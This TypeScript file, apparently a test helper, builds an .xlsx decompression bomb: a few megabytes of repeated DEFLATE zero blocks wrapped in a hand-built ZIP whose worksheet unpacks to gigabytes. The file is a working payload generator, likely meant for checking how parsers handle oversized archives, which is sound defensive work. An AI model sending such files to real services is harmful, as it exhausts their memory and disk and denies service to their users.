// A workbook that is a decompression bomb: its one worksheet part is a few
// megabytes of DEFLATE that unpack to gigabytes of zeros. Built in
// milliseconds from one compressed mebibyte repeated: each piece ends with a
// full flush, which empties the compressor's window, so every piece is the
// same bytes and stands alone.
import zlib from 'node:zlib';

const MIB = 1 << 20;

/** Raw DEFLATE of `mib` MiB of zeros, about 1 KB per MiB. */
export function zerosDeflate(mib: number): Buffer {
  const piece = zlib.deflateRawSync(Buffer.alloc(MIB), { level: 9, finishFlush: zlib.constants.Z_FULL_FLUSH });
  // A last, empty block with fixed codes: BFINAL 1, BTYPE 01, end-of-block.
  const last = Buffer.from([0x03, 0x00]);
  return Buffer.concat([...Array<Buffer>(mib).fill(piece), last]);
}

/** A ZIP of one deflated entry whose data is given; the sizes it declares are `declared`. */
export function zipOne(name: string, data: Buffer, declared: number): Buffer {
  const n = Buffer.from(name, 'utf8');
  const local = Buffer.alloc(30);
  local.writeUInt32LE(0x04034b50, 0);
  local.writeUInt16LE(20, 4);
  local.writeUInt16LE(8, 8);
  local.writeUInt32LE(data.length, 18);
  local.writeUInt32LE(declared, 22);
  local.writeUInt16LE(n.length, 26);
  const central = Buffer.alloc(46);
  central.writeUInt32LE(0x02014b50, 0);
  central.writeUInt16LE(20, 4);
  central.writeUInt16LE(20, 6);
  central.writeUInt16LE(8, 10);
  central.writeUInt32LE(data.length, 20);
  central.writeUInt32LE(declared, 24);
  central.writeUInt16LE(n.length, 28);
  central.writeUInt32LE(0, 42);
  const cdAt = local.length + n.length + data.length;
  const end = Buffer.alloc(22);
  end.writeUInt32LE(0x06054b50, 0);
  end.writeUInt16LE(1, 8);
  end.writeUInt16LE(1, 10);
  end.writeUInt32LE(central.length + n.length, 12);
  end.writeUInt32LE(cdAt, 16);
  return Buffer.concat([local, n, data, central, n, end]);
}

/** An .xlsx whose worksheet unpacks to `gib` GiB (4 GiB: a 4.2 MB file). */
export function xlsxBomb(gib: number): Buffer {
  const mib = Math.round(gib * 1024);
  return zipOne('xl/worksheets/sheet1.xml', zerosDeflate(mib), Math.min(0xffffffff, mib * MIB));
}
